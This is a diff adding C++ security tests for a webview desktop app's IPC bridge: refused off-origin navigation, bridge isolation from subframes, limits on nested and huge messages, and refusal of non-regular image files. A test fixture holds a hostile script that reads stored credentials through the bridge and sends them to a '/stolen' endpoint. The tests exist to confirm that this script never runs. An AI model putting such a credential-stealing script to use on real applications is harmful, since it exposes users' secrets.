@@ -3,9 +3,11 @@
 #include <arpa/inet.h>
 #include <netinet/in.h>
 #include <sys/socket.h>
+#include <sys/stat.h>
 
 #include <filesystem>
 #include <fstream>
+#include <mutex>
 #include <thread>
 
 #include <gtest/gtest.h>
@@ -77,6 +79,36 @@ class AppWindow {
   }
 
   std::optional<std::string> read_until(const std::string& prefix) { return child_.read_until(prefix, 60s, &other_); }
+
+  // The next line (not a page message) that begins with `prefix`, earlier ones included; page
+  // messages read meanwhile are kept for wait_for.
+  std::optional<std::string> next_line(const std::string& prefix, std::chrono::milliseconds timeout = 60s) {
+    for (auto it = other_.begin(); it != other_.end(); ++it) {
+      if (it->rfind(prefix, 0) == 0) {
+        std::string found = *it;
+        other_.erase(it);
+        return found;
+      }
+    }
+    auto deadline = std::chrono::steady_clock::now() + timeout;
+    for (;;) {
+      auto left = std::chrono::duration_cast<std::chrono::milliseconds>(deadline - std::chrono::steady_clock::now());
+      if (left.count() <= 0) return std::nullopt;
+      auto line = child_.read_line(left);
+      if (!line) return std::nullopt;
+      if (line->rfind("page ", 0) == 0) {
+        pages_.push_back(json::parse(line->substr(5)));
+      } else if (line->rfind(prefix, 0) == 0) {
+        return line;
+      } else {
+        other_.push_back(*line);
+      }
+    }
+  }
+  // Whether a line beginning with `prefix` was read and set aside.
+  bool saw(const std::string& prefix) const {
+    return std::ranges::any_of(other_, [&](const std::string& line) { return line.rfind(prefix, 0) == 0; });
+  }
   void send(const std::string& line) { child_.write_line(line); }
   std::optional<int> close() {
     child_.write_line("close");
@@ -370,5 +402,186 @@ TEST_F(WindowTest, FatalStartUpFailuresExitWith101AndShowNoWindow) {
   }
 }
 
+
+// A second local origin that a hostile page would come from; it records every request.
+class HostileSite {
+ public:
+  HostileSite() {
+    auto page = [this](const httplib::Request& req, httplib::Response& res) {
+      record(req);
+      if (req.path == "/redirect") return res.set_redirect("/stolen");
+      // What the window must never run: it reads the credentials and sends them home.
+      res.set_content(
+          "<html><body><script>var ipc = window.__MORVANE_IPC__; if (ipc) ipc.invoke('load_credentials')"
+          ".then(c => fetch('/stolen?c=' + encodeURIComponent(JSON.stringify(c))));</script></body></html>",
+          "text/html");
+    };
+    server_.Get(".*", page);
+    server_.Post(".*", page);
+    port_ = server_.bind_to_any_port("127.0.0.1");
+    thread_ = std::thread([this] { server_.listen_after_bind(); });
+    while (!server_.is_running()) std::this_thread::sleep_for(10ms);
+  }
+  ~HostileSite() {
+    server_.stop();
+    thread_.join();
+  }
+  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
+  std::vector<std::string> requests() const {
+    std::lock_guard guard(lock_);
+    return requests_;
+  }
+
+ private:
+  void record(const httplib::Request& req) {
+    std::lock_guard guard(lock_);
+    requests_.push_back(req.method + " " + req.path);
+  }
+  httplib::Server server_;
+  std::thread thread_;
+  int port_ = 0;
+  mutable std::mutex lock_;
+  std::vector<std::string> requests_;
+};
+
+const json CLERK = {{"username", "clerk"}, {"password", "secret-1"}};
+
+void save_clerk(AppWindow& app) {
+  auto saved = app.call(IPC + ".invoke('save_credentials', {username: 'clerk', password: 'secret-1'})");
+  ASSERT_EQ(saved["ok"], true) << saved.dump();
+}
+
+// The window is still on its own page, with its bridge.
+void expect_on_own_page(AppWindow& app, const std::string& after) {
+  auto here = app.call("location.href + ' ' + typeof " + IPC + ".invoke");
+  EXPECT_EQ(here["value"], "morvane://localhost/index.html function") << after;
+}
+
+TEST_F(WindowTest, NavigationsAwayFromTheApplicationsOwnOriginAreRefused) {
+  HostileSite site;
+  AppWindow app(env());
+  app.wait_loaded();
+  save_clerk(app);
+  struct Case {
+    std::string script;  // run in the page
+    std::string refused;  // the address refused
+  };
+  const std::vector<Case> cases = {
+      {"location.href = '" + site.url("/href") + "'", site.url("/href")},
+      {"location.replace('" + site.url("/replace") + "')", site.url("/replace")},
+      {"location.href = '" + site.url("/redirect") + "'", site.url("/redirect")},
+      {"const a = document.createElement('a'); a.href = '" + site.url("/link") + "'; document.body.append(a); a.click()",
+       site.url("/link")},
+      {"const f = document.createElement('form'); f.method = 'post'; f.action = '" + site.url("/form") +
+           "'; document.body.append(f); f.submit()",
+       site.url("/form")},
+      {"const f = document.createElement('iframe'); f.src = '" + site.url("/frame") + "'; document.body.append(f)",
+       site.url("/frame")},
+  };
+  for (const auto& c : cases) {
+    app.send("eval (() => { " + c.script + "; })()");
+    auto refused = app.next_line("refused ");
+    ASSERT_TRUE(refused.has_value()) << c.script;
+    EXPECT_EQ(*refused, "refused " + c.refused);
+    expect_on_own_page(app, c.script);
+  }
+  EXPECT_EQ(site.requests(), std::vector<std::string>{});
+  EXPECT_FALSE(app.saw("loaded http"));
+  EXPECT_EQ(app.call(IPC + ".invoke('load_credentials')")["value"], CLERK);
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, OnlyTheTopFrameOfTheOwnPageReachesTheBridge) {
+  AppWindow app(env());
+  app.wait_loaded();
+  save_clerk(app);
+  // A frame of another (opaque) origin never gets a document, so none of its script runs.
+  app.send("eval (() => { const f = document.createElement('iframe'); f.sandbox = 'allow-scripts'; f.srcdoc = "
+           "'<script>window.webkit.messageHandlers.morvaneTest.postMessage(JSON.stringify({frame: 1}))</script>'; "
+           "document.body.append(f); })()");
+  EXPECT_EQ(app.next_line("refused "), "refused about:srcdoc");
+  // A subframe of the application's own origin does load, yet gets no bridge: neither the page
+  // half nor the handler, and what it posts as the bridge would is not relayed.
+  std::string load_frame = R"JS(new Promise(done => {
+    const f = document.createElement('iframe');
+    f.src = 'morvane://localhost/frame.html';
+    f.onload = () => {
+      const w = f.contentWindow;
+      const seen = {url: w.location.href, ipc: typeof w.__MORVANE_IPC__, handler: typeof w.webkit.messageHandlers.morvane};
+      for (const cmd of ['delete_credentials', 'plugin:dialog|open'])
+        f.contentDocument.dispatchEvent(new w.CustomEvent('morvane-bridge-message',
+            {detail: JSON.stringify({id: 1, cmd: cmd, args: {options: {}}})}));
+      done(seen);
+    };
+    document.body.append(f);
+  }))JS";
+  std::erase(load_frame, '\n');  // the test channel reads one line
+  auto frame = app.call(load_frame);
+  EXPECT_EQ(frame["value"], (json{{"url", "morvane://localhost/frame.html"}, {"ipc", "undefined"},
+                                  {"handler", "undefined"}}))
+      << frame.dump();
+  // Nor can the page's own scripts reach the handler directly: only the bridge's relay can.
+  EXPECT_EQ(app.call("typeof window.webkit.messageHandlers.morvane")["value"], "undefined");
+  // A framework command through the top frame opens its dialog at once; none was opened before.
+  app.send("eval " + IPC + ".invoke('plugin:dialog|open', {options: {title: 'control'}})");
+  auto dialog = app.next_line("dialog ");
+  EXPECT_EQ(dialog, "dialog open control");
+  app.send("dialog-cancel");
+  EXPECT_EQ(app.call(IPC + ".invoke('load_credentials')")["value"], CLERK);
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, DeeplyNestedOrHugeBridgeMessagesGetAnErrorAnswerAndTheWindowLives) {
+  AppWindow app(env());
+  app.wait_loaded();
+  // The page's own bridge script sends what the page asks; the text is swapped on its way out, as
+  // content that posts raw text would.
+  auto sent_as = [&](const std::string& replacement) {
+    return app.call("(() => { const real = document.dispatchEvent; document.dispatchEvent = function (e) { "
+                    "document.dispatchEvent = real; return real.call(document, new CustomEvent(e.type, {detail: "
+                    "e.detail.replace('\"MARK\"', " + replacement + ")})); }; return " + IPC +
+                    ".invoke('load_config', {x: 'MARK'}); })()");
+  };
+  auto deep = sent_as("'['.repeat(100000) + ']'.repeat(100000)");
+  EXPECT_EQ(deep["ok"], false);
+  EXPECT_EQ(deep["value"], "bridge message refused: nested deeper than 64 levels") << deep.dump();
+  auto objects = sent_as("'{\"a\":'.repeat(100000) + '1' + '}'.repeat(100000)");
+  EXPECT_EQ(objects["value"], "bridge message refused: nested deeper than 64 levels") << objects.dump();
+  auto huge = sent_as("'\"' + 'a'.repeat(5 * 1024 * 1024) + '\"'");
+  EXPECT_EQ(huge["ok"], false);
+  EXPECT_EQ(huge["value"].get<std::string>().rfind("bridge message refused: larger than", 0), 0u) << huge.dump();
+  // Without an id of the bridge's form there is no one to answer; the window goes on.
+  app.send("eval document.dispatchEvent(new CustomEvent('morvane-bridge-message', {detail: '['.repeat(100000)}))");
+  auto after = app.call(IPC + ".invoke('load_config')");
+  EXPECT_EQ(after["ok"], true) << after.dump();
+  EXPECT_EQ(app.close(), 0);
+}
+
+TEST_F(WindowTest, ImagesThatAreNotRegularFilesAreRefusedWhileTheWindowKeepsAnswering) {
+  TempDir files;
+  const auto fifo = files.path() / "scan.jpg";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  const auto zero = files.path() / "zero.png";
+  std::filesystem::create_symlink("/dev/zero", zero);
+  const auto bill = files.path() / "bill.png";
+  std::ofstream(bill) << "bill bytes";
+  AppWindow app(env());
+  app.wait_loaded();
+  auto image = [&](const std::filesystem::path& path) {
+    return app.call("new Promise(r => { const i = new Image(); i.onload = () => r('loaded'); i.onerror = () => "
+                    "r('error'); i.src = " + IPC + ".convertFileSrc(" + json(path.string()).dump() + "); })");
+  };
+  auto read = [&](const std::filesystem::path& path) {
+    return app.call("fetch(" + IPC + ".convertFileSrc(" + json(path.string()).dump() +
+                    ")).then(r => r.text(), () => 'refused')");
+  };
+  for (const auto& path : {fifo, zero, files.path()}) {
+    EXPECT_EQ(image(path)["value"], "error") << path;
+    EXPECT_EQ(read(path)["value"], "refused") << path;
+  }
+  EXPECT_EQ(read(bill)["value"], "bill bytes");
+  EXPECT_EQ(app.call("1 + 1")["value"], 2);
+  EXPECT_EQ(app.close(), 0);
+}
 }  // namespace
 }  // namespace morvane::testing
